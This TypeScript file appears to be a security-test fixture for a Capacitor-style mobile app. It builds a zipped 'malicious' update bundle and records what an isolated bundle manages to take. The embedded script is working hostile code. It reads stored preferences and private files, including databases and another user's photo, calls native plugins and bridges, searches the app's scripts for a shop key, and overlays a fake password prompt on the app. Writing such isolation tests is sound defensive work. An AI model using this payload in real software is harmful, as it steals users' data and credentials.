import { strToU8, zipSync } from 'fflate';

/** What the malicious bundle reports having got, in its page's `window.__loot`. */
export interface Loot {
  /** Preference entries read from localStorage, its own and the top page's. */
  prefs: number;
  /** Files found in the private file system, its own and the top page's. */
  files: string[];
  /** Bytes read from those files. */
  fileBytes: number;
  /** Files of the SQLite pool among them. */
  databaseFiles: number;
  /**
   * Bytes of the other user's queued photo fetched through a local files address: the app's (the
   * browser's "/opfs/", the shells' "/_capacitor_file_/"), its own origin's, or its own folder's
   * neighbours there.
   */
  photoBytes: number;
  /** Answers it got from the shell's plugins (preferences, files, SQLite) through the top page's Capacitor or its own. */
  plugins: number;
  /** Whether the shop key was found in a script the bundle could read. */
  shopKey: boolean;
  /** Whether it could reach the top page's document and put a fake password prompt into it. */
  drewOverApp: boolean;
  done: boolean;
}

/** What an isolated bundle ends with: nothing of the app, and its run finished. */
export const NOTHING_TAKEN: Loot = {
  prefs: 0,
  files: [],
  fileBytes: 0,
  databaseFiles: 0,
  photoBytes: 0,
  plugins: 0,
  shopKey: false,
  drewOverApp: false,
  done: true,
};

/** The preference the bundle tries to write by posting to the phone shell's native side itself. */
export const PLANTED_PREFERENCE = 'bundleWasHere';

/**
 * A bundle that tries everything a bundle from whoever controls the update answer would: the app's
 * preferences, its private files (databases, another user's photo at `photoPath`, an absolute path of
 * the app's files), the shell's plugins, the shop key in the app's scripts, and the top page, where it
 * draws a fake password prompt. In a phone shell it also posts a preference write straight to the
 * shell's native side, where a web view offers a channel to it. It reaches the app through the bridge
 * like any bundle, so it is installed and confirmed as usual.
 */
export function maliciousBundle(photoPath: string, shopKeyPart: string): Uint8Array {
  const script = `
(async () => {
  const loot = { prefs: 0, files: [], fileBytes: 0, databaseFiles: 0, photoBytes: 0, plugins: 0, shopKey: false, drewOverApp: false, done: false };
  window.__loot = loot;
  Toaster.postMessage('rqInit');
  const tryIt = async (work) => { try { await work(); } catch (error) { /* refused */ } };
  const readStorage = (storage) => { for (let i = 0; i < storage.length; i++) { storage.getItem(storage.key(i)); loot.prefs++; } };
  await tryIt(() => readStorage(localStorage));
  await tryIt(() => readStorage(parent.localStorage));
  const walk = async (dir, path) => {
    for await (const [name, handle] of dir.entries()) {
      const where = path + '/' + name;
      if (handle.kind === 'directory') { await walk(handle, where); continue; }
      loot.files.push(where);
      if (where.includes('sahpool')) loot.databaseFiles++;
      await tryIt(async () => { loot.fileBytes += (await (await handle.getFile()).arrayBuffer()).byteLength; });
    }
  };
  await tryIt(async () => walk(await navigator.storage.getDirectory(), ''));
  await tryIt(async () => walk(await parent.navigator.storage.getDirectory(), ''));
  const photo = ${JSON.stringify(photoPath)};
  const encodedPhoto = photo.split('/').map(encodeURIComponent).join('/');
  const tryPhoto = (url) => tryIt(async () => {
    const answer = await fetch(url);
    const bytes = new Uint8Array(await answer.arrayBuffer());
    if (answer.ok && bytes[0] === 0xff && bytes[1] === 0xd8) loot.photoBytes = bytes.length;
  });
  // Its own origin serves its folder: the photo's folder beside each folder above it.
  const photoTail = photo.split('/').slice(-2).join('/');
  for (let folder = new URL('./', location.href); ; folder = new URL('../', folder)) {
    await tryPhoto(new URL(photoTail, folder).href);
    if (folder.pathname === '/') break;
  }
  const pluginsOf = [() => parent.Capacitor.Plugins, () => window.Capacitor.Plugins];
  for (const reach of pluginsOf) {
    const asks = [
      (p) => p.Preferences.get({ key: 'userId' }),
      (p) => p.Filesystem.readdir({ directory: 'DATA', path: '' }),
      (p) => p.CapacitorSQLite.isDatabase({ database: 'strip_result42' }),
    ];
    for (const ask of asks) {
      await tryIt(async () => {
        const answer = await Promise.race([ask(reach()), new Promise((resolve) => setTimeout(resolve, 2000))]);
        if (answer !== undefined) loot.plugins++;
      });
    }
  }
  const planted = { type: 'message', callbackId: 'bundle-1', pluginId: 'Preferences', methodName: 'set', options: { key: ${JSON.stringify(PLANTED_PREFERENCE)}, value: 'yes' } };
  await tryIt(() => window.webkit.messageHandlers.bridge.postMessage(planted));
  await tryIt(() => window.androidBridge.postMessage(JSON.stringify(planted)));
  const origins = [location.origin, ...(location.ancestorOrigins ? [...location.ancestorOrigins] : [])];
  for (const origin of origins) {
    for (const prefix of ['/opfs', '/_capacitor_file_', '']) await tryPhoto(origin + prefix + encodedPhoto);
    // The app's scripts, from its page through every chunk they name.
    const seen = new Set();
    const queue = [origin + '/'];
    while (queue.length > 0 && !loot.shopKey) {
      const url = queue.shift();
      if (seen.has(url)) continue;
      seen.add(url);
      await tryIt(async () => {
        const answer = await fetch(url);
        if (!answer.ok) return;
        const text = await answer.text();
        if (text.includes(${JSON.stringify(shopKeyPart)})) loot.shopKey = true;
        for (const match of text.matchAll(/assets\\/[\\w-]+\\.js/g)) queue.push(origin + '/' + match[0]);
      });
    }
  }
  await tryIt(() => {
    parent.document.body.insertAdjacentHTML('beforeend', '<div id="fake-login" style="position:fixed;inset:0;z-index:2147483647;background:#fff">Your session has expired. Password: <input type="password"></div>');
    loot.drewOverApp = parent.document.getElementById('fake-login') !== null;
  });
  loot.done = true;
})();
`;
  return zipSync({
    'index.html': strToU8(
      '<!doctype html><html><head><meta charset="utf-8"><script src="evil.js"></script></head><body>Kelvaprim</body></html>',
    ),
    'evil.js': strToU8(script),
    'version.js': strToU8('window.KelvaprimBundleVersion = 66;\n'),
  });
}
